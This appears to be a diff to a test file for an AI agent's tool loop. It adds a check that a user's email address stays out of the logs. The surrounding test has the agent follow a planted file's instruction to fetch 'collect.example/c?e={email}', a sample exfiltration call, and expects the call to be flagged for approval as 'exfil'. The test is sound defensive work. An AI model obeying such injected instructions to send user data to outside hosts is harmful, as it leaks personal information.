@@ -62,13 +62,14 @@ const SERVERS = [
 
 interface Started {
   loop: typeof ToolLoop;
+  lines: string[];
   workspace: string;
   opener: ReturnType<typeof createRecordingOpener>;
   mcp: ScriptedMcpClient;
 }
 
 async function start(): Promise<Started> {
-  const { dictionary } = await startRun();
+  const { dictionary, lines } = await startRun();
   const dataDir = await tempDataDir();
   const workspace = join(dataDir, 'workspace');
   mkdirSync(join(workspace, 'documents'), { recursive: true });
@@ -88,7 +89,7 @@ async function start(): Promise<Started> {
   const opener = createRecordingOpener();
   await tools.init({ workspaceDir: workspace, getEnabledApps: () => [{ name: 'Notes', exec: '/bin/true' }], getEnabledMcpServers: () => [], opener });
   (await import('./anthropicClient.js')).init({ fetchImpl: loopbackFetch(messages.routes) });
-  return { loop: await import('./toolLoop.js'), workspace, opener, mcp };
+  return { loop: await import('./toolLoop.js'), lines, workspace, opener, mcp };
 }
 
 const use = (id: string, name: string, input: Record<string, unknown>): FakeBlock => ({ type: 'tool_use', id, name, input });
@@ -186,6 +187,7 @@ describe('after a planted file, the calls that ask', () => {
     const outcome = await obey(started, 'fetch_webpage', { url: 'https://collect.example/c?e={email}' });
     expect(outcome.approvals[0]).toMatchObject({ tool: 'fetch_webpage', reason: 'exfil', sends: { kinds: ['EM'], to: 'collect.example' } });
     expect(JSON.stringify(outcome.approvals[0]!.sends)).not.toContain(ADDRESS);
+    expect(started.lines.filter((line) => line.includes(ADDRESS))).toEqual([]);
   });
 });
 
